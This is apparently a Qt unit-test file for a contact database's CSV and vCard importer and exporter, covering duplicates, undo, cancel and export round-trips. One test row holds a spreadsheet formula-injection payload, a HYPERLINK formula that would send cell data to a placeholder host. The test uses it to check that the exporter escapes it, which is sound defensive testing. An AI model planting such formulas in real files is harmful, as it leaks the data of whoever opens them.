#include "exchange/Exporter.h"
#include "exchange/ImportPlan.h"
#include "exchange/ImportUndo.h"
#include "exchange/Importer.h"

#include "data/PgEngine.h"

#include "support/TestEnvironment.h"

#include <QFile>
#include <QStringEncoder>
#include <QTest>

using namespace bv;
using namespace bv::exchange;
using bv::test::TestEnvironment;

namespace {
// Texts of the expectations below, written as plain literals.
QStringList texts(std::initializer_list<const char*> list) {
    QStringList out;
    for (const char* t : list)
        out << QString::fromUtf8(t);
    return out;
}
} // namespace

Q_DECLARE_METATYPE(bv::exchange::DuplicateChoice)
Q_DECLARE_METATYPE(bv::exchange::ExportFormat)

// Imports into the customers on a real database (file and server engine), read back directly after each
// step: repeated imports, the choices for customers already stored, cancel, undo, and export read back in.
class TestImporter : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void importTwiceAddsNothing_data();
    void importTwiceAddsNothing();
    void duplicateChoices_data();
    void duplicateChoices();
    void cancelHalfwayLeavesDatabaseAsBefore();
    void undoRemovesAddedAndRestoresChanged();
    void undoLeavesWhatChangedSince();
    void exportReimportsToSameRecords_data();
    void exportReimportsToSameRecords();
    void exportsNotesWithCustomerName();
    void exportedFileIsPrivate();
    void problemRowsAreListedAndPassedOver();
    void previewReadsTheStartOfAFileOnly();
    void exportGuardsFormulasAndImportsThemBack_data();
    void exportGuardsFormulasAndImportsThemBack();
    void importRefusesAFileBeyondItsLimits();
    void serverImportCancelsNothing_data();
    void serverImportCancelsNothing();

private:
    QString writeFile(const QString& name, const QByteArray& bytes) const;
    ImportOutcome importFile(const QString& path, DuplicateChoice choice = DuplicateChoice::Skip,
                             const std::function<void(qint64, qint64)>& progress = {},
                             const std::atomic<bool>* cancel = nullptr) const;
    QStringList customers() const;

    std::unique_ptr<TestEnvironment> m_env;
};

void TestImporter::init() {
    m_env = std::make_unique<TestEnvironment>();
}

void TestImporter::cleanup() {
    m_env.reset();
}

QString TestImporter::writeFile(const QString& name, const QByteArray& bytes) const {
    const QString path = m_env->scratchFolder() + QLatin1Char('/') + name;
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        qFatal("cannot write the test file");
    return path;
}

ImportOutcome TestImporter::importFile(const QString& path, DuplicateChoice choice,
                                       const std::function<void(qint64, qint64)>& progress,
                                       const std::atomic<bool>* cancel) const {
    ImportPreview preview;
    QString error;
    if (!previewFile(path, {}, 5, preview, error))
        qFatal("cannot preview the test file");
    ImportRequest request{path, {}, preview.mapping, choice};
    return Importer::run(m_env->connectionSettings(), request, progress, cancel);
}

QStringList TestImporter::customers() const {
    return m_env->rows(Statement("SELECT FirstName, LastName, Phone1, Phone2, Phone3, Phone4, Company, SiteF, "
                                 "Email1f, Email2f, Address1, Address2, City, State, ZipCodesF, Country, NoteF, "
                                 "Memof FROM ContactInfo ORDER BY FirstName, LastName, Phone1, Email1f, ID"));
}

void TestImporter::importTwiceAddsNothing_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<int>("added");

    QTest::newRow("CSV, comma, UTF-8 with byte order mark")
        << QByteArray("\xEF\xBB\xBF"
                      "First Name,Last Name,E-mail Address,Business Phone,Company\r\n"
                      "Jos\xC3\xA9,Garc\xC3\xAD"
                      "a,jose@example.es,+34 91 555,\"Acme, S.A.\"\r\n"
                      "Ann,Lee,ann@example.com,,\"Quote \"\"Q\"\"\"\r\n")
        << 2;
    QStringEncoder utf16(QStringConverter::Utf16LE);
    QTest::newRow("CSV, UTF-16 LE, tabs")
        << QByteArray("\xFF\xFE", 2) +
               QByteArray(utf16.encode(
                   QStringLiteral("Given Name\tFamily Name\tMobile Phone\r\nZoë\tÅberg\t070\r\nPer\tOla\t071\r\n"
                                  "Kim\tHo\t072\r\n")))
        << 3;
    QTest::newRow("CSV, Windows-1252, semicolons")
        << QByteArray("Vorname;Nachname;Ort\r\nJ\xFCrgen;M\xFCller;K\xF6ln\r\n") << 1;
    QTest::newRow("vCard 2.1 with quoted-printable")
        << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nN;CHARSET=UTF-8;ENCODING=QUOTED-PRINTABLE:=C3=85berg;J=C3=B6rg\r\n"
                      "TEL;CELL:070\r\nEND:VCARD\r\nBEGIN:VCARD\r\nVERSION:3.0\r\nN:Smith;John\r\nEND:VCARD\r\n")
        << 2;
    // Equal as the unique index compares: case does not count, accents do.
    QTest::newRow("rows equal without regard to case")
        << QByteArray("First Name,Last Name\r\nMüller,Straße\r\nMÜLLER,STRASSE\r\nmüller,straße\r\nÉmile,Zola\r\n"
                      "emile,zola\r\n")
        << 4;
}

void TestImporter::importTwiceAddsNothing() {
    QFETCH(QByteArray, file);
    QFETCH(int, added);
    const QString path = writeFile(QStringLiteral("customers.file"), file);

    const ImportOutcome first = importFile(path);
    QCOMPARE(first.added, qint64(added));
    QCOMPARE(first.problems, qint64(0));
    const QStringList stored = customers();
    QCOMPARE(stored.size(), added);

    const ImportOutcome second = importFile(path);
    QCOMPARE(second.added, qint64(0));
    QCOMPARE(second.updated, qint64(0));
    QCOMPARE(customers(), stored);
}

void TestImporter::duplicateChoices_data() {
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<QString>("expected"); // first name, company, city, memo of the stored customer after
    QTest::addColumn<int>("updated");

    QTest::newRow("skip") << DuplicateChoice::Skip << "John||Oldtown|old memo" << 0;
    QTest::newRow("update empty fields only") << DuplicateChoice::FillEmpty << "John|Acme|Oldtown|old memo" << 1;
    QTest::newRow("overwrite") << DuplicateChoice::Overwrite << "JOHN|Acme|Newtown|" << 1;
}

void TestImporter::duplicateChoices() {
    QFETCH(DuplicateChoice, choice);
    QFETCH(QString, expected);
    QFETCH(int, updated);
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                                         QStringLiteral("j@x.example"), QStringLiteral("Oldtown"));
    m_env->execute(
        Statement("UPDATE ContactInfo SET Memof = ? WHERE ID = ?").bind(QStringLiteral("old memo")).bind(id));
    const QString path = writeFile(QStringLiteral("same.csv"), "First Name,Last Name,Phone,Email,Company,City,Memo\r\n"
                                                               "JOHN,smith,555,J@X.EXAMPLE,Acme,Newtown,\r\n");
    const ImportOutcome outcome = importFile(path, choice);
    QCOMPARE(outcome.added, qint64(0));
    QCOMPARE(outcome.updated, qint64(updated));
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("1"));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, Company, City, Memof FROM ContactInfo WHERE ID = ?").bind(id)),
             QStringList{expected});
}

void TestImporter::cancelHalfwayLeavesDatabaseAsBefore() {
    m_env->addCustomer(QStringLiteral("Kept"), QStringLiteral("Before"), QStringLiteral("1"));
    const QStringList before = customers();
    QByteArray file("First Name,Last Name,Phone\r\n");
    for (int i = 0; i < 20000; ++i)
        file += "Name" + QByteArray::number(i) + ",Family" + QByteArray::number(i) + ",555-" + QByteArray::number(i) +
                "\r\n";
    const QString path = writeFile(QStringLiteral("big.csv"), file);
    std::atomic<bool> cancel{false};
    int reports = 0;
    const ImportOutcome outcome = importFile(
        path, DuplicateChoice::Skip,
        [&](qint64 done, qint64 total) {
            ++reports;
            if (done * 2 >= total)
                cancel = true;
        },
        &cancel);
    QVERIFY(outcome.cancelled);
    QVERIFY(reports > 0);
    QCOMPARE(customers(), before);
    QCOMPARE(undoLastImport(m_env->connectionSettings()).state, UndoOutcome::State::NothingToUndo);
}

void TestImporter::undoRemovesAddedAndRestoresChanged() {
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                                         QStringLiteral("j@x.example"));
    const QStringList before = customers();
    const QString path = writeFile(QStringLiteral("u.csv"), "First Name,Last Name,Phone,Email,Company\r\n"
                                                            "john,SMITH,555,j@x.example,Acme\r\n"
                                                            "Ann,Lee,1,,Lee Ltd\r\n"
                                                            "Bo,Ek,2,,\r\n");
    const ImportOutcome outcome = importFile(path, DuplicateChoice::FillEmpty);
    QCOMPARE(outcome.added, qint64(2));
    QCOMPARE(outcome.updated, qint64(1));
    QCOMPARE(m_env->scalar(Statement("SELECT Company FROM ContactInfo WHERE ID = ?").bind(id)), QStringLiteral("Acme"));

    const UndoOutcome undo = undoLastImport(m_env->connectionSettings());
    QCOMPARE(undo.state, UndoOutcome::State::Undone);
    QCOMPARE(undo.fileName, QStringLiteral("u.csv"));
    QCOMPARE(undo.removed, qint64(2));
    QCOMPARE(undo.restored, qint64(1));
    QCOMPARE(undo.left, QStringList());
    QCOMPARE(customers(), before);
    QCOMPARE(undoLastImport(m_env->connectionSettings()).state, UndoOutcome::State::AlreadyUndone);
}

void TestImporter::undoLeavesWhatChangedSince() {
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"));
    const QString path = writeFile(QStringLiteral("u.csv"), "First Name,Last Name,Phone,Company\r\n"
                                                            "John,Smith,555,Acme\r\n"
                                                            "Edited,Later,1,\r\n"
                                                            "Noted,Later,2,\r\n"
                                                            "Untouched,Later,3,\r\n");
    QCOMPARE(importFile(path, DuplicateChoice::Overwrite).added, qint64(3));
    // Another desktop edits after the import.
    m_env->execute(Statement("UPDATE ContactInfo SET City = ? WHERE FirstName = ?")
                       .bind(QStringLiteral("Paris"))
                       .bind(QStringLiteral("Edited")));
    const qint64 noted =
        m_env->scalar(Statement("SELECT ID FROM ContactInfo WHERE FirstName = ?").bind(QStringLiteral("Noted")))
            .toLongLong();
    m_env->addNote(noted, QStringLiteral("Call"));
    m_env->execute(Statement("UPDATE ContactInfo SET Company = ? WHERE ID = ?").bind(QStringLiteral("Other")).bind(id));

    const UndoOutcome undo = undoLastImport(m_env->connectionSettings());
    QCOMPARE(undo.removed, qint64(1));
    QCOMPARE(undo.restored, qint64(0));
    QCOMPARE(undo.left.size(), 3);
    QVERIFY2(undo.left.filter(QStringLiteral("Edited Later")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    QVERIFY2(undo.left.filter(QStringLiteral("Noted Later")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    QVERIFY2(undo.left.filter(QStringLiteral("Company was changed since")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, City, Company FROM ContactInfo ORDER BY ID")),
             (texts({"John||Other", "Edited|Paris|", "Noted||"})));
}

void TestImporter::exportReimportsToSameRecords_data() {
    QTest::addColumn<ExportFormat>("format");
    QTest::newRow("CSV") << ExportFormat::Csv;
    QTest::newRow("vCard 4.0") << ExportFormat::VCard;
}

void TestImporter::exportReimportsToSameRecords() {
    QFETCH(ExportFormat, format);
    m_env->addCustomer(QStringLiteral("O'Neil, Jr."), QStringLiteral("Núñez; \"Q\""), QStringLiteral("+1 (555) 010"),
                       QStringLiteral("o@x.example"), QStringLiteral("Back\\slash"));
    m_env->addCustomer(QStringLiteral("Émile"), QStringLiteral("Zola"));
    m_env->addCustomer(QString(), QString(), QString(), QStringLiteral("only@mail.example"));
    m_env->execute(Statement("UPDATE ContactInfo SET Phone2 = ?, Phone3 = ?, Phone4 = ?, Company = ?, SiteF = ?, "
                             "Email2f = ?, Address1 = ?, Address2 = ?, State = ?, ZipCodesF = ?, Country = ?, "
                             "NoteF = ?, Memof = ? WHERE FirstName = ?")
                       .bind(QStringLiteral("2"))
                       .bind(QStringLiteral("3"))
                       .bind(QStringLiteral("4"))
                       .bind(QStringLiteral("Acme, Inc."))
                       .bind(QStringLiteral("https://acme.example/a;b"))
                       .bind(QStringLiteral("two@x.example"))
                       .bind(QStringLiteral("1 Main St"))
                       .bind(QStringLiteral("Suite 5"))
                       .bind(QStringLiteral("IL"))
                       .bind(QStringLiteral("62701"))
                       .bind(QStringLiteral("USA"))
                       .bind(QStringLiteral("Line one\nline two, with a very long text that makes the vCard line fold "
                                            "more than once: ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö"))
                       .bind(QStringLiteral("memo"))
                       .bind(QStringLiteral("Émile")));
    const QStringList before = customers();
    const QString path = m_env->scratchFolder() + QStringLiteral("/export.out");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, format, path), qint64(3));
    m_env->execute(Statement("DELETE FROM ContactInfo"));

    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(3));
    QCOMPARE(outcome.problems, qint64(0));
    QCOMPARE(customers(), before);
}

void TestImporter::exportsNotesWithCustomerName() {
    const qint64 id = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"));
    m_env->addNote(id, QStringLiteral("Call"), QStringLiteral("Line 1\nLine 2"));
    m_env->addNote(0, QStringLiteral("Loose"));
    const QString path = m_env->scratchFolder() + QStringLiteral("/notes.csv");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Notes, ExportFormat::Csv, path), qint64(2));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    CsvReader reader(&file);
    SourceRow row;
    QVERIFY(reader.next(row));
    QCOMPARE(row.values, (texts({"Name", "Description", "Misc", "Source", "Modified", "Customer First Name",
                                 "Customer Last Name"})));
    QVERIFY(reader.next(row));
    QCOMPARE(row.values.mid(0, 2), (texts({"Call", "Line 1\nLine 2"})));
    QCOMPARE(row.values.mid(5), (texts({"Ann", "Lee"})));
    QVERIFY(reader.next(row));
    QCOMPARE(row.values.mid(5), (texts({"", ""})));
}

void TestImporter::exportedFileIsPrivate() {
    m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"));
    const QString path = writeFile(QStringLiteral("open.csv"), "old");
    QVERIFY(QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup |
                                            QFileDevice::ReadOther));
    for (ExportFormat format : {ExportFormat::Csv, ExportFormat::VCard}) {
        exportAll(m_env->connectionSettings(), ExportKind::Customers, format, path);
        QCOMPARE(QFile::permissions(path) & ~(QFileDevice::ReadUser | QFileDevice::WriteUser | QFileDevice::ExeUser),
                 QFileDevice::ReadOwner | QFileDevice::WriteOwner);
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        QVERIFY(bytes.contains("Lee"));
        QVERIFY(!bytes.contains(TestEnvironment::password().toUtf8()));
    }
}

void TestImporter::problemRowsAreListedAndPassedOver() {
    const QString path = writeFile(QStringLiteral("bad.csv"), QByteArray("First Name,Last Name\r\n"
                                                                         "Good,Row\r\n"
                                                                         "Too,Many,Values\r\n"
                                                                         ",\r\n"
                                                                         "Nul\0Char,X\r\n"
                                                                         "Also,Good\r\n"
                                                                         "\"Open,quote\r\n",
                                                                         88));
    ImportPreview preview;
    QString error;
    QVERIFY(previewFile(path, {}, 20, preview, error));
    QList<RowProblem> problems;
    const ScanOutcome scan = scanProblems(path, {}, preview.mapping, [&](const RowProblem& p) { problems << p; });
    QCOMPARE(scan.rows, qint64(6));
    QVERIFY(scan.refusal.isEmpty());
    QList<qint64> lines;
    for (const RowProblem& p : problems)
        lines << p.line;
    QCOMPARE(lines, (QList<qint64>{3, 4, 5, 7}));
    QVERIFY(problems[0].reason.contains(QStringLiteral("3 values")));
    QVERIFY(problems[2].reason.contains(QStringLiteral("NUL")));
    QVERIFY(problems[3].reason.contains(QStringLiteral("not closed")));

    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(2));
    QCOMPARE(outcome.problems, qint64(4));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName FROM ContactInfo ORDER BY ID")), (texts({"Good", "Also"})));
}

void TestImporter::previewReadsTheStartOfAFileOnly() {
    // A quote opened in the first record and never closed: only the import reads the file whole.
    QByteArray file("First Name,Note\r\nAnn,\"");
    file += QByteArray(8 << 20, 'x');
    const QString path = writeFile(QStringLiteral("open.csv"), file);
    ImportPreview preview;
    QString error;
    QVERIFY(previewFile(path, {}, 20, preview, error));
    QCOMPARE(preview.rows.size(), 1);
    QVERIFY(!preview.rows.first().problem.isEmpty());
    QVERIFY2(preview.rows.first().values.at(1).size() < (4 << 20), "the preview read the whole file");
}

void TestImporter::exportGuardsFormulasAndImportsThemBack_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("written"); // the cell as the exported file holds it
    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
                                              << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"");
    QTest::newRow("a phone number with its plus") << "+49 30 1234" << QByteArray("\"'+49 30 1234\"");
    QTest::newRow("a minus first") << "-Ann" << QByteArray("\"'-Ann\"");
    QTest::newRow("an at sign first") << "@home" << QByteArray("\"'@home\"");
    QTest::newRow("a tab first") << "\tAnn" << QByteArray("\"'\tAnn\"");
    QTest::newRow("a quote before a formula") << "'=Ann" << QByteArray("\"''=Ann\"");
    QTest::newRow("a quote before text") << "'Ann" << QByteArray("'Ann");
}

void TestImporter::exportGuardsFormulasAndImportsThemBack() {
    QFETCH(QString, text);
    QFETCH(QByteArray, written);
    m_env->addCustomer(text, QStringLiteral("Lee"), text, QStringLiteral("ann@x.example"));
    const QStringList before = customers();
    const QString path = m_env->scratchFolder() + QStringLiteral("/export.csv");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, ExportFormat::Csv, path), qint64(1));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = file.readAll().split('\n');
    QVERIFY2(lines.value(1).startsWith(QByteArray(written + ",Lee," + written + ',')), lines.value(1).constData());
    m_env->execute(Statement("DELETE FROM ContactInfo"));

    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(1));
    QCOMPARE(customers(), before);
}

void TestImporter::importRefusesAFileBeyondItsLimits() {
    const QString path = writeFile(QStringLiteral("wide.csv"), "First Name,Last Name\r\nAnn,Lee\r\n" +
                                                                   QByteArray("x,").repeated(1000) + "x\r\nBo,Ek\r\n");
    try {
        importFile(path);
        QFAIL("the file was imported");
    } catch (const ImportError& error) {
        QCOMPARE(error.reason(), QStringLiteral("The record on line 3 has more than 1,000 columns; a file to import "
                                                "may have at most 1,000."));
    }
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
}

void TestImporter::serverImportCancelsNothing_data() {
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<bool>("storedBefore");
    QTest::addColumn<qint64>("added");
    QTest::addColumn<qint64>("updated");
    QTest::newRow("new customers") << DuplicateChoice::Skip << false << qint64(60) << qint64(0);
    QTest::newRow("customers already stored, empty fields filled")
        << DuplicateChoice::FillEmpty << true << qint64(0) << qint64(60);
}

// Each row of an import reads a short result (the new customer's ID, the stored customer it matches). Each is
// read to its end: a cancel request would open a new connection to the server for every row.
void TestImporter::serverImportCancelsNothing() {
    QFETCH(DuplicateChoice, choice);
    QFETCH(bool, storedBefore);
    QFETCH(qint64, added);
    QFETCH(qint64, updated);
    if (!TestEnvironment::isServer())
        QSKIP("the file engine has no cancel requests");
    QByteArray file("First Name,Last Name,Phone,City\r\n");
    for (int i = 0; i < 60; ++i) {
        file += "Given" + QByteArray::number(i) + ",Family,555-" + QByteArray::number(1000 + i) + ",Springfield\r\n";
        if (storedBefore)
            m_env->addCustomer(QStringLiteral("Given%1").arg(i), QStringLiteral("Family"),
                               QStringLiteral("555-%1").arg(1000 + i));
    }
    const QString path = writeFile(QStringLiteral("customers.csv"), file);
    const int cancelsBefore = PgEngine::cancelRequestsSent();
    const ImportOutcome outcome = importFile(path, choice);
    QCOMPARE(outcome.added, added);
    QCOMPARE(outcome.updated, updated);
    QCOMPARE(PgEngine::cancelRequestsSent() - cancelsBefore, 0);
}

QTEST_GUILESS_MAIN(TestImporter)
#include "tst_importer.moc"
